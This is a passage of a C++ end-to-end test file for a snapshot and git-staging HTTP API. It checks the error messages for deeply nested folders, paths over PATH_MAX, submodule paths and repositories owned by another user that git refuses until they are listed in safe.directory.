                "baseline with it; initialise the snapshot again to take a new baseline";
       },
       [&](const Request& request) {
         // init takes a new baseline, and says so.
         const HttpResult r = snap("init", ws());
         EXPECT_EQ(r.status, 200) << r.body;
         const Json answer = Json::parse(r.body, nullptr, false);
         EXPECT_EQ(answer.value("data", Json()), (Json{{"mode", "snapshot"}, {"branch", nullptr}}));
         EXPECT_EQ(answer.value("message", ""), "The snapshot of " + ws_.string() +
                                                    " was gone (its repository " +
                                                    removed_shadow.string() +
                                                    " had been removed); a new baseline was "
                                                    "taken now");
         EXPECT_EQ(ok(request.first, request.second), compare_of({}, {}));
         EXPECT_EQ(run_git(removed_shadow, {"show", "HEAD:f.txt"}).out, "two\n");
       }},
      {"folders nested 100 deep, init",
       [&] {
         make_nested_file(t_ / "deep", 100);
         return Request{"init", {{"workspace", (t_ / "deep").string()}}};
       },
       400,
       [&] {
         std::string folder;
         for (int i = 0; i < 100; ++i) folder += i == 0 ? "n" : "/n";
         return "Cannot read the work tree of " + (t_ / "deep").string() + ": the folder " +
                folder +
                " is nested 100 folders deep, and snapshots read folders at most 99 deep; move "
                "it higher up, or list it in .gitignore";
       },
       [&](const Request& request) {
         // One level less is read whole.
         fs::remove_all(t_ / "deep/n");
         init_takes_only(request, "deep", make_nested_file(t_ / "deep", 99));
       }},
      {"a path longer than PATH_MAX, init",
       [&] {
         long_rel = make_long_file(t_ / "wide", 4096);
         return Request{"init", {{"workspace", (t_ / "wide").string()}}};
       },
       400, [&] { return too_long("wide", long_rel); },
       [&](const Request& request) {
         // One byte shorter is read.
         fs::remove_all(t_ / "wide");
         init_takes_only(request, "wide", make_long_file(t_ / "wide", 4095));
       }},
      {"a tracked path longer than PATH_MAX, stage-all",
       [&] {
         const fs::path repo = t_ / "widerepo";
         long_rel = make_long_file(repo, 4096);
         commit_everything(repo);
         ok("init", {{"workspace", repo.string()}});
         write_file(repo / "small.txt", "new\n");
         return Request{"stage-all", {{"workspace", repo.string()}}};
       },
       400, [&] { return too_long("widerepo", long_rel); },
       [&](const Request&) {
         const fs::path repo = t_ / "widerepo";
         EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "?? small.txt\n");
         // Named alone, the file is refused the same way by what touches it.
         const std::string named = "Cannot act on " + long_rel +
                                   ": its path is 4096 bytes long with the workspace's, and the "
                                   "system takes paths of at most 4095 bytes (PATH_MAX); shorten "
                                   "or move it";
         const Json file{{"workspace", repo.string()}, {"file_path", long_rel}};
         Json op = file;
         op["operation"] = "modify";
         for (const auto& [route, body] :
              std::vector<std::pair<std::string, Json>>{{"stage", file}, {"discard", op}}) {
           SCOPED_TRACE(route);
           const HttpResult r = snap(route, body);
           EXPECT_EQ(r.status, 400) << r.body;
           EXPECT_EQ(error_of(r), named);
         }
         EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "?? small.txt\n");
         EXPECT_EQ(snap("baseline", file).body, R"({"success":true,"data":"long\n"})");
       }},
      {"the baseline of a submodule",
       [&] {
         const fs::path lib = repo_with("lib", "l.txt");
         const fs::path repo = repo_with("super", "m.txt");
         EXPECT_EQ(run_git(repo, {"-c", "protocol.file.allow=always", "submodule", "add", "-q",
                                  lib.string(), "sub"})
                       .status,
                   0);
         EXPECT_EQ(run_git(repo, {"commit", "-q", "-m", "sub"}).status, 0);
         ok("init", {{"workspace", repo.string()}});
         return Request{"baseline", {{"workspace", repo.string()}, {"file_path", "sub"}}};
       },
       400, [] { return std::string("Cannot act on sub: it is a folder, not a file"); },
       [&](const Request& request) {
         // What discard answers for the same path.
         Json discard = request.second;
         discard["operation"] = "modify";
         const HttpResult r = snap("discard", discard);
         EXPECT_EQ(r.status, 400);
         EXPECT_EQ(error_of(r), "Cannot act on sub: it is a folder, not a file");
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const Request request = c.make();
    const HttpResult r = snap(request.first, request.second);
    EXPECT_EQ(r.status, c.status) << r.body;
    EXPECT_EQ(error_of(r), c.error());
    c.then(request);
  }
}

// A repository of another user (root's tests give one away with chown):
// git refuses it as of dubious ownership until it is listed in
// safe.directory, and so does every route, naming the owner and the
// command; once listed, it is served as git serves it.
TEST_F(SnapshotApi, AnotherUsersRepositoryIsToldUntilListedSafe) {
  const fs::path repo = t_ / "theirs";
  write_file(repo / "f.txt", "committed\n");
  commit_everything(repo);
  const fs::path plain = t_ / "their-folder";
  write_file(plain / "f.txt", "plain\n");
  const auto give_away = [](const fs::path& dir) {
    for (const auto& entry : fs::recursive_directory_iterator(dir)) {
      if (::lchown(entry.path().c_str(), 65534, 65534) != 0) return false;
    }
    return ::lchown(dir.c_str(), 65534, 65534) == 0;
  };
  if (!give_away(repo) || !give_away(plain)) {
    GTEST_SKIP() << "cannot give a folder to another user here (neither root nor allowed to chown)";
  }
  struct passwd* pw = ::getpwuid(65534);
  const std::string owner = pw != nullptr ? pw->pw_name : "uid 65534";
  ASSERT_NE(run_git(repo, {"status"}).status, 0) << "git itself must refuse it";
  const auto refusal = [&](const std::string& what, const fs::path& dir) {
    return what + dir.string() + ": " + dir.string() + " belongs to another user, " + owner +
           " (uid 65534), and git works in a folder of another user only once it is listed as "
           "safe; if you trust it, run: git config --global --add safe.directory " +
           dir.string();
  };
  for (const auto& [dir, what] : std::vector<std::pair<fs::path, std::string>>{
           {repo, "Cannot use the git repository at "}, {plain, "Cannot take a snapshot of "}}) {
    SCOPED_TRACE(dir.string());
    const HttpResult r = snap("init", {{"workspace", dir.string()}});
    EXPECT_EQ(r.status, 400) << r.body;
    EXPECT_EQ(error_of(r), refusal(what, dir));
    ASSERT_EQ(run_git(dir, {"config", "--global", "--add", "safe.directory", dir.string()}).status,
              0);
  }
  EXPECT_EQ(ok("init", {{"workspace", repo.string()}}),
            (Json{{"mode", "git-repo"}, {"branch", "main"}}));
  write_file(repo / "f.txt", "edited\n");
  ok("stage", {{"workspace", repo.string()}, {"file_path", "f.txt"}});
  EXPECT_EQ(run_git(repo, {"status", "--porcelain"}).out, "M  f.txt\n");
  EXPECT_EQ(ok("init", {{"workspace", plain.string()}}),
            (Json{{"mode", "snapshot"}, {"branch", nullptr}}));
  write_file(plain / "f.txt", "edited\n");
  EXPECT_EQ(ok("compare", {{"workspace", plain.string()}})["unstaged"].size(), 1u);
}
}  // namespace
}  // namespace e2e
